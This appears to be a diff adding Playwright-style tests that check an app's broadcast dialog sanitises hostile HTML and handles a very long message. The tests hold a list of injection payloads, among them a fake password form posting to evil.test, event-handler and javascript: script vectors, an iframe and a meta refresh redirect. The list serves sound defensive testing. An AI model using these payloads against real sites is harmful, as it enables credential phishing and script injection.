@@ -132,4 +132,89 @@ describe('broadcast message', () => {
     await page.getByRole('dialog', { name: 'Garden open day, again' }).waitFor();
     await page.close();
   });
+
+  // Each one was seen to hide, cover, navigate or script the app from a broadcast.
+  const HOSTILE = [
+    'x<style>ion-app{visibility:hidden}</style>',
+    '<form action="https://evil.test/steal" method="post"><input type="password" aria-label="Password"><button>Sign in</button></form>',
+    '<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>',
+    '<div class="app-dialog-backdrop">borrowed cover</div>',
+    '<a href="https://evil.test/" target="_blank">a link</a>',
+    '<img src="https://evil.test/a.png" onerror="document.body.dataset.hacked=1" alt="">',
+    '<a href="javascript:document.body.dataset.hacked=1">script link</a>',
+    '<svg><a xlink:href="javascript:document.body.dataset.hacked=1"><text y="20">svg link</text></a></svg>',
+    '<svg onload="document.body.dataset.hacked=1"><circle r="2"/></svg>',
+    '<iframe src="https://evil.test/"></iframe>',
+    '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
+    '<p>The garden is open.</p>',
+  ].join('');
+
+  it('keeps the app visible, in place and unscripted under a hostile broadcast, and its close icon tappable', async () => {
+    const page = await openApp(browser(), {
+      stored: {
+        ...storedSignIn(demoMember),
+        [BROADCAST_OVERRIDE_KEY]: JSON.stringify({
+          notification_primary_id: 9666,
+          notification_subject: 'Hostile',
+          notification_message: Buffer.from(HOSTILE, 'utf8').toString('base64'),
+        }),
+      },
+      once: true,
+    });
+    await mainNavigation(page).waitFor();
+    const dialog = page.getByRole('dialog', { name: 'Hostile' });
+    await dialog.getByText('The garden is open.').waitFor();
+    await page.evaluate(() => document.fonts.ready);
+    // Time for a refresh, an image error or a load handler to have done its work.
+    await page.waitForTimeout(1000);
+    await screenshot(page, 'gates-6-hostile-broadcast');
+
+    assert.equal(await page.locator('ion-app').evaluate((el) => getComputedStyle(el).visibility), 'visible');
+    assert.equal(await dialog.locator('style, form, input, button:not([aria-label="Close"]), iframe, meta').count(), 0);
+    assert.equal(await page.evaluate(() => document.body.dataset.hacked ?? null), null);
+    assert.equal(new URL(page.url()).pathname, '/home');
+    // What lies on top at the close icon's centre is the icon itself.
+    const close = dialog.getByRole('button', { name: 'Close' });
+    assert.ok(
+      await close.evaluate((button) => {
+        const box = button.getBoundingClientRect();
+        return button.contains(document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2));
+      }),
+      'nothing covers the close icon',
+    );
+    await checkAccessibility(page);
+    await close.click();
+    await dialog.waitFor({ state: 'detached' });
+    await mainNavigation(page).waitFor();
+    await page.close();
+  });
+
+  it('fits a 200 kB broadcast on the screen: its message scrolls and the close icon stays in reach', async () => {
+    const long = `<p>${'A long broadcast that goes on and on. '.repeat(5500)}</p><p>The end.</p>`;
+    const page = await openApp(browser(), {
+      stored: {
+        ...storedSignIn(demoMember),
+        [BROADCAST_OVERRIDE_KEY]: JSON.stringify({
+          notification_primary_id: 9667,
+          notification_subject: 'Long',
+          notification_message: Buffer.from(long, 'utf8').toString('base64'),
+        }),
+      },
+      once: true,
+    });
+    const dialog = page.getByRole('dialog', { name: 'Long' });
+    await dialog.getByText('The end.').waitFor({ state: 'attached' });
+    const frame = (await dialog.boundingBox())!;
+    assert.ok(frame.y >= 0 && frame.y + frame.height <= 844, `the frame lies on the screen: ${JSON.stringify(frame)}`);
+    const message = dialog.locator('.broadcast-message');
+    assert.ok(await message.evaluate((el) => el.scrollHeight > el.clientHeight * 10), 'the message scrolls');
+    // The keyboard can scroll it too.
+    assert.equal(await message.getAttribute('tabindex'), '0');
+    await message.evaluate((el) => (el.scrollTop = el.scrollHeight));
+    await dialog.getByText('The end.').waitFor();
+    await screenshot(page, 'gates-7-long-broadcast');
+    await dialog.getByRole('button', { name: 'Close' }).click();
+    await dialog.waitFor({ state: 'detached' });
+    await page.close();
+  });
 });
